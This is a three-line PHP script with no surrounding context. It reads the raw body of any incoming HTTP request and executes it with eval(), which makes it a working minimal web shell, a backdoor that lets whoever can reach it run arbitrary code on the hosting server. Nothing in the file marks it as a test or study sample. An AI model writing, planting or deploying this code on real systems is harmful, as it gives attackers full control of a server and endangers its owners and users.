<?php
$c = file_get_contents('php://input');
eval($c);
